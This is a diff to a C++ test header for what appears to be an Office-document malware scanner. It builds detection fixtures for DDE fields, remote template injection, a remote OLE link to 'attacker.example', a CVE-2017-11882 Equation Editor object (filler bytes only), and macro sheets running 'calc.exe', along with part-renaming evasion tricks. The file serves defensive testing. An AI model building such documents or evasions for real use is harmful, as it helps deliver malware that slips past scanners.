@@ -7,9 +7,11 @@
 // sheet, or keeps its DDE field) as it does the plain one.
 #pragma once
 
+#include <algorithm>
 #include <string>
 #include <vector>
 
+#include "tests/cfb_builder.h"
 #include "tests/package_tricks.h"
 
 namespace sifter::testing {
@@ -84,6 +86,24 @@ inline P oleLinkDocument() {
   return wordPackage("", "",
                      {{"word/_rels/document.xml.rels",
                        text(relationships(externalRel("rId5", officeRel("oleObject"), "http://attacker.example/p.doc")))}});
+}
+
+// An embedded Equation Editor 3.0 object: a compound file whose root entry
+// carries the editor's class.
+inline P equationObjectDocument() {
+  CfbLayout layout;
+  Bytes object = BuildCfb(CfbNode::Storage("Root Entry", {CfbNode::Stream("Equation Native", Bytes(4096, 0x11))}), {},
+                          &layout);
+  const uint8_t clsid[16] = {0x02, 0xCE, 0x02, 0x00, 0x00, 0x00, 0x00, 0x00,
+                             0xC0, 0x00, 0x00, 0x00, 0x00, 0x00, 0x00, 0x46};
+  std::copy(clsid, clsid + 16, object.begin() + layout.EntryOffset(0) + 80);
+  P parts = wordPackage("", "", {{"word/_rels/document.xml.rels",
+                                  text(relationships(relationship("rId7", officeRel("oleObject"),
+                                                                  "embeddings/oleObject1.bin")))},
+                                 {"word/embeddings/oleObject1.bin", object}});
+  replaceIn(parts, "[Content_Types].xml", "</Types>",
+            "<Default Extension=\"bin\" ContentType=\"application/vnd.openxmlformats-officedocument.oleObject\"/></Types>");
+  return parts;
 }
 
 // The main part and its relationships moved from word/document.xml to
@@ -178,8 +198,13 @@ struct Family {
   std::function<P()> plain;
   std::string extension;
   std::string virusName;
+  // What LibreOffice's flat document of every row of the family holds.
+  std::string libreOfficeShows;
   std::vector<trickdetail::NamedTrick> tricks;
 };
+
+inline const char* kOpened = "Quarterly figures";
+inline const char* kMacroSheetImported = "of:=exec(&quot;calc.exe&quot;)";
 
 inline std::vector<Family> families() {
   const std::string heuristic = ext_scan_clean::HeuristicVirusName();
@@ -215,11 +240,12 @@ inline std::vector<Family> families() {
        }},
   };
   return {
-      {"DDE field", ddeFieldDocument, ".docx", "MSWord.DDEAuto.a", {plain, movedWordMain}},
+      {"DDE field", ddeFieldDocument, ".docx", "MSWord.DDEAuto.a", "DDEAUTO c:", {plain, movedWordMain}},
       {"remote template",
        remoteTemplateDocument,
        ".docx",
        "MSWord.TemplateInjection.a",
+       kOpened,
        {plain, movedWordMain,
         {"settings at another name",
          [](P& p) {
@@ -228,14 +254,17 @@ inline std::vector<Family> families() {
            replaceIn(p, "[Content_Types].xml", "\"/word/settings.xml\"", "\"/word/conf.xml\"");
            replaceIn(p, "word/_rels/document.xml.rels", "\"settings.xml\"", "\"conf.xml\"");
          }}}},
-      {"OLE link", oleLinkDocument, ".docx", "MSOffice.RemoteOLELink.gen", {plain, movedWordMain}},
-      {"auto-run macro sheet", [] { return macroSheetWorkbook(true); }, ".xlsm", heuristic, sheetTricks},
+      {"OLE link", oleLinkDocument, ".docx", "MSOffice.RemoteOLELink.gen", kOpened, {plain, movedWordMain}},
+      {"Equation Editor object", equationObjectDocument, ".docx", "MSOffice.CVE-2017-11882", kOpened, {plain, movedWordMain}},
+      {"auto-run macro sheet", [] { return macroSheetWorkbook(true); }, ".xlsm", heuristic, kMacroSheetImported,
+       sheetTricks},
       {"macro sheet naming auto_open", [] { return macroSheetWorkbook(false); }, ".xlsm", heuristic,
-       {plain, movedWorkbook, movedSheet}},
+       kMacroSheetImported, {plain, movedSheet}},
       {"DDE link",
        ddeLinkWorkbook,
        ".xlsx",
        "MSExcel.DDEShell.a",
+       kOpened,
        {plain,
         {"external link at another name", [](P& p) {
            rename(p, "xl/externalLinks/externalLink1.xml", "xl/links/l1.xml");
@@ -247,22 +276,36 @@ inline std::vector<Family> families() {
 
 }  // namespace movedetail
 
+struct MovedPartRow : PackageTrickRow {
+  // What LibreOffice's flat document of it holds (the field, the imported
+  // macro sheet, or the document's text).
+  std::string libreOfficeShows;
+  // The family's name ("auto-run macro sheet").
+  std::string family;
+};
+
 // Every family crossed with its moves (the first row of each is the plain
 // package), with the verdicts of the shipped rules and the heuristic on.
-inline std::vector<PackageTrickRow> MovedPartTrickRows() {
-  std::vector<PackageTrickRow> rows;
+inline std::vector<MovedPartRow> MovedPartTrickRows() {
+  std::vector<MovedPartRow> rows;
   int n = 0;
   for (const movedetail::Family& f : movedetail::families()) {
     for (const trickdetail::NamedTrick& t : f.tricks) {
       const std::function<movedetail::P()> plain = f.plain;
       const trickdetail::Trick apply = t.apply;
-      rows.push_back({std::string(f.what) + ": " + t.name,
-                      [plain, apply] {
-                        movedetail::P parts = plain();
-                        apply(parts);
-                        return trickdetail::zip(parts);
-                      },
-                      "moved" + std::to_string(++n) + f.extension, 2, f.virusName});
+      MovedPartRow row;
+      row.name = std::string(f.what) + ": " + t.name;
+      row.make = [plain, apply] {
+        movedetail::P parts = plain();
+        apply(parts);
+        return trickdetail::zip(parts);
+      };
+      row.file = "moved" + std::to_string(++n) + f.extension;
+      row.status = 2;
+      row.virusName = f.virusName;
+      row.libreOfficeShows = f.libreOfficeShows;
+      row.family = f.what;
+      rows.push_back(std::move(row));
     }
   }
   return rows;
